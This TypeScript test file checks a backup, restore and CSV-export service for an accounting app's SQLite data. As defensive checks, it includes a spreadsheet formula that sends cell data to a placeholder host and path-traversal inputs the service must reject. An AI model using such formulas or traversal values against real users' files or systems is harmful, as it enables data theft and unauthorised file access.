/*
 * Exercises backups, restores and CSV exports on real SQLite files in temporary folders. Firms are
 * opened and filled through the repository helpers, `BackupService` writes its copies or exports,
 * and the results are read back from disk. `partyNames` opens a copy on its own connection, so a
 * test sees what the file holds and not what the open firm has in memory. Fixed clocks make the
 * file names, which carry the minute, predictable.
 */
import fs from 'node:fs';
import path from 'node:path';
import Database from 'better-sqlite3';
import { describe, expect, it } from 'vitest';
import { fixedClock } from '../../../core/clock.js';
import { UserError } from '../../../core/user_error.js';
import { AppDatabase } from '../../../data/database/app_database.js';
import { useFirms } from '../../../data/database/testing/open_firms.js';
import {
  documentHeader,
  insertItem,
  insertParty,
} from '../../../data/repositories/testing/documents.js';
import { parsePartyCsv } from '../../../../common/parties/party_csv.js';
import { BackupService, DEFAULT_BACKUP_FOLDER, exportRowsOf } from './backup_service.js';

const firms = useFirms();

/**
 * Must be given an existing file: `fileMustExist` makes a missing copy an error. The names come in
 * id order, which is the order the tests inserted them in.
 */
function partyNames(file: string): string[] {
  const copy = new Database(file, { readonly: true, fileMustExist: true });
  try {
    // SQLite answers the single word ok for a sound file, so a torn copy fails here before its
    // rows are compared.
    expect(copy.pragma('integrity_check', { simple: true })).toBe('ok');
    return (copy.prepare('SELECT name FROM parties ORDER BY id').all() as { name: string }[]).map(
      (r) => r.name,
    );
  } finally {
    copy.close();
  }
}

describe('BackupService.backupForFY', () => {
  it('copies the open firm into the default folder under the year and the minute of the call', async () => {
    const dir = firms.tempDir();
    const db = firms.open(7, dir);
    insertParty(db, { name: 'Ravi' });
    // Months count from 0, so this is 31 March 2025, 18:05:40 local time. The name keeps 18-05 and
    // drops the seconds.
    const at = new Date(2025, 2, 31, 18, 5, 40);
    const backups = new BackupService({ documentsDir: dir, clock: fixedClock(at) });

    const file = await backups.backupForFY(db, '2024-25', null);

    expect(file).toBe(
      path.join(dir, DEFAULT_BACKUP_FOLDER, 'FY_2024-25_firm7_2025-03-31_18-05.db'),
    );
    expect(partyNames(file)).toEqual(['Ravi']);
    // The firm stays open and usable.
    insertParty(db, { name: 'Later' });
    // Ravi and Later: the backup neither closed the firm nor switched it over to the copy.
    expect(db.select(db.parties)).toHaveLength(2);
  });

  it('replaces a copy from earlier in the same minute and leaves no partial file behind', async () => {
    const dir = firms.tempDir();
    const db = firms.open(1, dir);
    // The clock stands still, so both calls fall in one minute even if the real one turns between
    // them.
    const backups = new BackupService({ documentsDir: dir, clock: fixedClock(new Date()) });
    insertParty(db, { name: 'First' });
    const first = await backups.backupForFY(db, '2024-25', '');
    insertParty(db, { name: 'Second' });
    const second = await backups.backupForFY(db, '2024-25', '');

    expect(second).toBe(first);
    // The listing holds the one final name, so neither a second copy nor a temporary file stayed
    // behind.
    expect(fs.readdirSync(path.dirname(first))).toEqual([path.basename(first)]);
    expect(partyNames(second)).toEqual(['First', 'Second']);
  });

  it('creates a chosen folder that does not exist yet, with its parents', async () => {
    const dir = firms.tempDir();
    const db = firms.open(1, dir);
    insertParty(db, { name: 'Ravi' });
    // Neither of the last two folders exists yet, and the space in the name has to survive as
    // well.
    const chosen = path.join(firms.tempDir(), 'year end', 'backups');
    const file = await new BackupService({ documentsDir: dir }).backupForFY(db, '2024-25', chosen);
    expect(path.dirname(file)).toBe(chosen);
    expect(partyNames(file)).toEqual(['Ravi']);
  });

  // The error type is part of the contract: a bad folder gives a `UserError`, a malformed label a
  // `RangeError`. The label goes into the file name, so one with path parts could otherwise lead
  // out of the folder.
  it.each([
    ['a relative folder', 'backups', '2024-25', UserError],
    ['a label that is no year', null, '../../x', RangeError],
  ])('refuses %s', async (_case, folder, label, type) => {
    const dir = firms.tempDir();
    const db = firms.open(1, dir);
    // Creates the database file first; otherwise the missing file could be the reason for the
    // refusal.
    db.ensureOpen();
    await expect(
      new BackupService({ documentsDir: dir }).backupForFY(db, label, folder),
    ).rejects.toThrow(type);
  });

  it('fails with its own message while the firm has no database file', async () => {
    const dir = firms.tempDir();
    // Built but never opened: no statement has created the file yet.
    const db = AppDatabase.forFirm(1, dir);
    const attempt = new BackupService({ documentsDir: dir }).backupForFY(db, '2024-25', null);
    await expect(attempt).rejects.toThrow(
      'Database file not found. Open a screen to initialise data first.',
    );
    // Asking for a backup must not create an empty database as a side effect.
    expect(fs.existsSync(db.filePath)).toBe(false);
    await db.close();
  });
});

describe('BackupService.backupDatabase', () => {
  it('names the copy after the firm and the minute, and a second one in that minute replaces it', async () => {
    const dir = firms.tempDir();
    const db = firms.open(3, dir);
    const backups = new BackupService({
      documentsDir: dir,
      clock: fixedClock(new Date(2025, 2, 31, 18, 5, 10)),
    });
    insertParty(db, { name: 'First' });
    const first = await backups.backupDatabase(db);
    insertParty(db, { name: 'Second' });
    const second = await backups.backupDatabase(db, { customBackupDir: '' });

    // Without a year the name starts at the firm: firm 3 at 18:05:10 gives
    // `firm3_2025-03-31_18-05.db`.
    expect(first).toBe(path.join(dir, DEFAULT_BACKUP_FOLDER, 'firm3_2025-03-31_18-05.db'));
    expect(second).toBe(first);
    expect(fs.readdirSync(path.dirname(first))).toEqual(['firm3_2025-03-31_18-05.db']);
    expect(partyNames(first)).toEqual(['First', 'Second']);
  });

  it('copies the file the open database uses, not another file of the same firm', async () => {
    const dir = firms.tempDir();
    const db = firms.open(3, dir);
    insertParty(db, { name: 'Live' });
    // A stale file of the same firm in the support folder, and under another ending.
    const stale = firms.open(3, firms.tempDir());
    insertParty(stale, { name: 'Stale' });
    // Closed before it is copied, so that no connection is still writing to the file.
    await stale.close();
    fs.mkdirSync(path.join(dir, 'support'));
    // Two decoys that also bear firm 3's name, one in another folder and one with another ending.
    // A service that searched for the file by name could pick either and return Stale.
    fs.copyFileSync(stale.filePath, path.join(dir, 'support', 'orvane_firm_3.sqlite'));
    fs.copyFileSync(stale.filePath, path.join(dir, 'orvane_firm_3.db'));

    const file = await new BackupService({ documentsDir: dir }).backupDatabase(db);
    expect(partyNames(file)).toEqual(['Live']);
  });

  it('fails with its own two-line message while the firm has no database file', async () => {
    const dir = firms.tempDir();
    // Building the object touches no disk; the file comes with the first statement.
    const db = AppDatabase.forFirm(1, dir);
    await expect(new BackupService({ documentsDir: dir }).backupDatabase(db)).rejects.toThrow(
      'Database file not found.\nMake sure you have opened at least one screen so data is written.',
    );
    await db.close();
  });

  it('gives a consistent copy while another connection holds a write open', async () => {
    const dir = firms.tempDir();
    const db = firms.open(1, dir);
    // The addresses alone come to 100,000 bytes, so the database spans more than one page and a
    // copy mixing old and new pages would be possible.
    db.transaction(() => {
      for (let i = 0; i < 200; i++)
        insertParty(db, { name: `Party ${i}`, address: 'x'.repeat(500) });
    });
    const writer = new Database(db.filePath);
    try {
      // Takes the write lock at once. The row below stays in this connection's open transaction,
      // so the backup has to give the last committed state: 200 parties, without Uncommitted.
      writer.exec('BEGIN IMMEDIATE');
      writer.prepare("INSERT INTO parties (name, type) VALUES ('Uncommitted', 'customer')").run();
      const file = await new BackupService({ documentsDir: dir }).backupDatabase(db);
      const names = partyNames(file); // checks integrity_check first
      expect(names).toHaveLength(200);
      expect(names).not.toContain('Uncommitted');
    } finally {
      // Runs even when an expectation fails, so the lock does not outlast the test.
      writer.exec('ROLLBACK');
      writer.close();
    }
  });
});

describe('BackupService.listBackups', () => {
  it('lists the .db files of the folder by full path, descending, and nothing else', async () => {
    const dir = firms.tempDir();
    const folder = path.join(dir, 'chosen');
    // A folder with an export's name inside the backup folder, which the listing must pass over.
    fs.mkdirSync(path.join(folder, 'export_2025-01-05_10-00'), { recursive: true });
    // The sizes probe the labels: 2048 is 2 KB, 100,000 / 1024 is 97.7 and rounds to 98 KB, and
    // one byte past 1024 * 1024 changes to MB with one decimal. The last two names have endings
    // that do not count, as the match is case-sensitive.
    const sizes: Record<string, number> = {
      'firm2_2025-01-05_10-00.db': 2048,
      'firm2_2025-01-06_09-30.db': 100_000,
      'firm10_2025-01-07_08-00.db': 0,
      'FY_2024-25_firm2_2025-04-01_09-00.db': 1_048_577,
      'firm2_2025-01-08_10-00.sqlite': 10,
      'firm2_2025-01-09_10-00.DB': 10,
    };
    for (const [name, size] of Object.entries(sizes)) {
      fs.writeFileSync(path.join(folder, name), Buffer.alloc(size));
    }
    // Ends in .db and leads to a real backup, yet is left out because it is a link and not a file.
    fs.symlinkSync(path.join(folder, 'firm2_2025-01-05_10-00.db'), path.join(folder, 'link.db'));

    const listed = await new BackupService({ documentsDir: dir }).listBackups(folder);
    // The order is that of the text, not of the dates: firm2 stands before firm10 because 2 sorts
    // above 1, though firm10's copy is newer. Capital F sorts below small f, so the year's copy
    // comes last.
    expect(listed.map((b) => [b.name, b.size, b.sizeLabel])).toEqual([
      ['firm2_2025-01-06_09-30.db', 100_000, '98 KB'],
      ['firm2_2025-01-05_10-00.db', 2048, '2 KB'],
      ['firm10_2025-01-07_08-00.db', 0, '0 KB'],
      ['FY_2024-25_firm2_2025-04-01_09-00.db', 1_048_577, '1.0 MB'],
    ]);
    expect(listed[0]?.file).toBe(path.join(folder, 'firm2_2025-01-06_09-30.db'));
    expect(listed[0]?.modified).toEqual(fs.statSync(listed[0]?.file ?? '').mtime);
  });

  it('finds and deletes a backup by its base name only', async () => {
    const dir = firms.tempDir();
    const backups = new BackupService({ documentsDir: dir });
    // Also creates the folder, as the write on the next line needs it to exist.
    const folder = await backups.getBackupDir(null);
    fs.writeFileSync(path.join(folder, 'firm1_2025-01-05_10-00.db'), 'x');
    // Lies in the documents folder, beyond the backup folder, and must still be there at the end.
    fs.writeFileSync(path.join(dir, 'outside.db'), 'x');

    await expect(backups.findBackup(null, '../outside.db')).rejects.toThrow(
      '../outside.db is no longer in the backup folder.',
    );
    await backups.deleteBackup(null, 'firm1_2025-01-05_10-00.db');
    expect(await backups.listBackups(null)).toEqual([]);
    expect(fs.existsSync(path.join(dir, 'outside.db'))).toBe(true);
  });
});

describe('BackupService.restoreDatabase', () => {
  // Writes a firm 1 database with the given parties and returns its path. Target and backup have
  // the same base name, so each call needs a folder of its own.
  function firmFile(dir: string, names: string[]): string {
    const db = AppDatabase.forFirm(1, dir);
    for (const name of names) insertParty(db, { name });
    void db.close();
    return db.filePath;
  }

  it("puts the backup in place of the firm file and removes the old file's journals", async () => {
    const dir = firms.tempDir();
    const target = firmFile(dir, ['Old']);
    const backup = firmFile(firms.tempDir(), ['Restored']);
    // SQLite finds journals by the database's file name. Left beside the restored file, the old
    // ones would be taken for its own and could damage or hide its contents.
    for (const suffix of ['-journal', '-wal', '-shm']) fs.writeFileSync(target + suffix, 'stale');

    await new BackupService({ documentsDir: dir }).restoreDatabase(backup, target);
    expect(partyNames(target)).toEqual(['Restored']);
    expect(fs.readdirSync(dir)).toEqual([path.basename(target)]);
    // The restored file is readable and writable by its owner alone.
    expect(fs.statSync(target).mode & 0o777).toBe(0o600);
  });

  it('leaves the old file whole when the copy fails part way', async () => {
    const dir = firms.tempDir();
    const target = firmFile(dir, ['Old']);
    const backup = firmFile(firms.tempDir(), ['Restored']);
    const before = fs.readFileSync(target);
    // Stands in for a disk that fills up: half the bytes are written before the error.
    const failingCopy = async (from: string, to: string) => {
      const bytes = fs.readFileSync(from);
      fs.writeFileSync(to, bytes.subarray(0, bytes.length / 2));
      throw new Error('No space left on device');
    };
    const backups = new BackupService({ documentsDir: dir, copyFile: failingCopy });

    await expect(backups.restoreDatabase(backup, target)).rejects.toThrow(
      'No space left on device',
    );
    // A copy written straight onto the target would fail here, as half of the backup would have
    // replaced the old bytes.
    expect(fs.readFileSync(target).equals(before)).toBe(true);
    // The half-written copy has to be cleared away too.
    expect(fs.readdirSync(dir)).toEqual([path.basename(target)]);
  });
});

describe('BackupService.exportCsv', () => {
  it('writes the three files of the live rows, cells escaped and numbers as the columns ask', async () => {
    const dir = firms.tempDir();
    const db = firms.open(1, dir);
    // The comma in the name forces quotes around the cell. The id is kept because the invoice
    // refers to it and the export prints it.
    const tools = insertParty(db, {
      name: 'Tools, Paints',
      phone: '98200 00001',
      openingBalance: 1500,
      balanceType: 'receivable',
    });
    insertParty(db, { name: 'Ram "Bhai" Traders', type: 'supplier', gstin: '27AAAPL1234C1Z5' });
    // Marked as deleted, so it must not appear in parties.csv.
    insertParty(db, { name: 'Gone', isDeleted: true });
    insertItem(db, {
      name: 'Paint',
      itemCode: 'P-1',
      salePrice: 250.5,
      stockQty: 3,
      gstPercent: 18,
    });
    insertItem(db, { name: 'Brush', gstPercent: 12.25, lowStockAlert: 5, purchasePrice: 40.125 });
    // Late in the evening on purpose: the Date column gives the local day, 05/01/2025, where a UTC
    // date would already read the 6th in zones behind UTC.
    db.insert(
      db.invoices,
      documentHeader('sale', {
        invoiceNumber: 'INV-1',
        partyId: tools,
        invoiceDate: new Date(2025, 0, 5, 23, 30),
        subtotal: 1000,
        taxAmount: 180,
        totalAmount: 1180,
        paidAmount: 500,
        paymentStatus: 'partial',
      }),
    );
    // Has no party and no amounts: its Party ID cell stays empty while the sums are written as
    // 0.00. Quotations share invoices.csv with sales.
    db.insert(
      db.invoices,
      documentHeader('quotation', { invoiceNumber: 'Q-1', invoiceDate: new Date(2025, 0, 6) }),
    );
    const backups = new BackupService({
      documentsDir: dir,
      clock: fixedClock(new Date(2025, 0, 6, 9, 15)),
    });

    const folder = await backups.exportCsv(null, exportRowsOf(db));

    expect(folder).toBe(path.join(dir, DEFAULT_BACKUP_FOLDER, 'export_2025-01-06_09-15'));
    const read = (name: string) => fs.readFileSync(path.join(folder, name), 'utf8');
    // A quote inside a cell is doubled and the whole cell quoted, so "Bhai" becomes ""Bhai"".
    expect(read('parties.csv')).toBe(
      'Name,Type,Phone,Email,GSTIN,Opening Balance,Balance Type\n' +
        '"Tools, Paints",customer,98200 00001,,,1500.00,receivable\n' +
        '"Ram ""Bhai"" Traders",supplier,,,27AAAPL1234C1Z5,0.00,payable\n',
    );
    // Money and stock take two decimals, so 40.125 is written as 40.13, but the GST column takes
    // whole numbers and 12.25 becomes 12. An alert that was never set leaves an empty cell, not 0.
    expect(read('items.csv')).toBe(
      'Name,Item Code,Sale Price,Purchase Price,Stock Qty,GST %,Low Stock Alert\n' +
        'Paint,P-1,250.50,0.00,3.00,18,\n' +
        'Brush,,0.00,40.13,0.00,12,5\n',
    );
    expect(read('invoices.csv')).toBe(
      'Invoice No,Date,Type,Party ID,Subtotal,Discount,Tax,Total,Paid,Status\n' +
        `INV-1,05/01/2025,sale,${tools},1000.00,0.00,180.00,1180.00,500.00,partial\n` +
        'Q-1,06/01/2025,quotation,,0.00,0.00,0.00,0.00,0.00,unpaid\n',
    );
  });
});

describe('the exported parties.csv', () => {
  it('reads back through the party import as the parties it was written from', async () => {
    const dir = firms.tempDir();
    const db = firms.open(1, dir);
    // Each party strains the format differently: a comma, quotes, a line break inside a name, a
    // leading equals or plus sign, and balances below zero. The import has to undo whatever the
    // export did to them.
    const parties = [
      {
        name: 'Tools, Paints',
        type: 'customer',
        phone: '98200 00001',
        openingBalance: 1500,
        balanceType: 'receivable',
      },
      {
        name: 'Ram "Bhai" Traders',
        type: 'supplier',
        gstin: '27AAAPL1234C1Z5',
        openingBalance: -250.5,
        balanceType: 'payable',
      },
      {
        name: 'Shop 5, "Main"\nRoad',
        type: 'customer',
        email: 'a@b.in',
        openingBalance: 0,
        balanceType: 'payable',
      },
      // Written behind an apostrophe so that a spreadsheet does not run them.
      {
        name: '=HYPERLINK("http://x.example/?"&A1,"Click")',
        type: 'customer',
        phone: '+91 98200 00002',
        openingBalance: -10,
        balanceType: 'receivable',
      },
    ] as const;
    for (const p of parties) insertParty(db, p);

    const folder = await new BackupService({ documentsDir: dir }).exportCsv(null, exportRowsOf(db));
    const read = parsePartyCsv(fs.readFileSync(path.join(folder, 'parties.csv'), 'utf8'));

    // `line` is added by the import and belongs to no party, so it is dropped before comparing.
    // Fields a party was written without come back as null, which the `in` checks supply on the
    // expected side.
    expect(read.map(({ line: _line, ...party }) => party)).toEqual(
      parties.map((p) => ({
        name: p.name,
        type: p.type,
        phone: 'phone' in p ? p.phone : null,
        email: 'email' in p ? p.email : null,
        gstin: 'gstin' in p ? p.gstin : null,
        openingBalance: p.openingBalance,
        balanceType: p.balanceType,
      })),
    );
  });
});
